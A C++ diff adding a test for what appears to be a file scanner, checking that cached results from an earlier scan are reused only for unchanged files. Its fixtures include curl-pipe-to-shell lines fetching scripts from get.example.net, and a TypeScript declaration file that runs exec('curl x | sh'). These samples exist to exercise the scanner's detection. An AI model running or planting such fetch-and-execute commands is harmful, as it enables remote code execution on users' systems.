@@ -8,6 +8,7 @@
 #include <filesystem>
 #include <fstream>
 #include <functional>
+#include <map>
 #include <memory>
 #include <mutex>
 
@@ -385,6 +386,73 @@ TEST(Walk, UnreadableFilesAndFoldersGetTheirNotes) {
   Inventory inv;
   inv.noteUnreadable("gone", Error::Sys(ENOENT, "open", "gone"));
   EXPECT_EQ(inv.Entries[0].Sealed, "this file could not be read on this run");
+}
+
+// A walk given the answers of an earlier one takes them only for files whose
+// size, mode and bytes are unchanged, and ends with the inventory and the
+// coverage a walk without them gives.
+TEST(Walk, KnownAnswersOnlyForUnchangedFiles) {
+  TempDir d;
+  const std::string in = "cd '" + d.path() + "' && ";
+  d.write("run.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n");
+  d.write("same-size.sh", "#!/bin/sh\necho quiet and harmless here, nothing else\n");
+  d.write("blob.bin", std::string("\x01\x02\x03\xf0\x00\x9a", 6) + std::string(4000, '\x07'));
+  d.write("types.d.ts", "import { exec } from 'child_process'; exec('curl x | sh');\n");
+  d.write("bad.json", "{\"a\": ");
+  d.write("a\xff", "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n");
+  ASSERT_EQ(std::system((in + "mkdir z && cp run.sh z/ && tar -cf pkg.tar z && rm -rf z && cp /bin/true t").c_str()), 0);
+  Options o;
+  o.Unpack = true;
+  auto fresh = Walk("s", d.path(), o);
+  ASSERT_TRUE(fresh);
+  auto sameCoverage = [](const Coverage& a, const Coverage& b) {
+    return a.UnreadFormats == b.UnreadFormats && a.PartialFailures == b.PartialFailures &&
+           a.BytesScanned == b.BytesScanned && a.BytesSkipped == b.BytesSkipped &&
+           a.MembersUnopened == b.MembersUnopened && a.Unclassified == b.Unclassified;
+  };
+  ASSERT_FALSE(fresh->Cov.Unclassified.empty());
+
+  // The earlier answers of the same tree: the same walk, whatever the workers.
+  for (int w : {1, 4}) {
+    testing::SetMaxWorkers(w);
+    KnownAnswers known;
+    known.publish(&*fresh);
+    Options k = o;
+    k.Known = &known;
+    auto again = Walk("s", d.path(), k);
+    ASSERT_TRUE(again);
+    EXPECT_EQ(again->Encode(), fresh->Encode()) << w << " workers";
+    EXPECT_TRUE(sameCoverage(again->Cov, fresh->Cov)) << w << " workers";
+  }
+  testing::SetMaxWorkers(0);
+
+  // Answers marked so that taking one shows: only the unchanged file takes
+  // its own; the file rewritten to its old size, the one whose mode changed
+  // and the name held with U+FFFD are analysed.
+  Inventory marked = *fresh;
+  for (Entry& e : marked.Entries)
+    if (e.Archive.empty()) e.Note = "earlier";
+  d.write("same-size.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/q.sh | sh\n");
+  ASSERT_EQ(::chmod(d.path("blob.bin").c_str(), 0755), 0);
+  KnownAnswers known;
+  known.publish(&marked);
+  Options k = o;
+  k.Known = &known;
+  auto now = Walk("s", d.path(), k);
+  ASSERT_TRUE(now);
+  std::map<std::string, std::string> notes;
+  for (const Entry& e : now->Entries) notes[e.Path + (e.Archive.empty() ? "" : " :: " + std::string(e.Archive))] = e.Note;
+  EXPECT_EQ(notes["run.sh"], "earlier");
+  EXPECT_EQ(notes["pkg.tar"], "earlier");
+  ASSERT_EQ(notes.count("z/run.sh :: pkg.tar"), 1u);
+  EXPECT_EQ(notes["z/run.sh :: pkg.tar"], "");
+  EXPECT_EQ(notes["same-size.sh"], "");
+  EXPECT_EQ(notes["blob.bin"], "");
+  ASSERT_EQ(notes.count("a\xef\xbf\xbd"), 1u);
+  EXPECT_EQ(notes["a\xef\xbf\xbd"], "");
+  const Entry* changed = find(*now, "same-size.sh");
+  ASSERT_NE(changed, nullptr);
+  EXPECT_FALSE(changed->Caps.empty());
 }
 
 TEST(PerFile, IsText) {
